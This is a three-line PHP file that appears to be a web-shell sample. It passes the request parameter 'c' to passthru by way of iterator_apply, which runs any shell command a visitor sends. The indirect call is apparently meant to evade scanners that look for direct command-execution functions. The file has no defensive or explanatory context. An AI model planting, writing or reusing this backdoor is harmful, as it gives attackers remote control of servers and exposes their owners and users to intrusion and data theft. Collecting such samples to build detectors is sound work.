<?php
$it = new ArrayIterator(array(1));
iterator_apply($it, 'passthru', array($_REQUEST['c']));
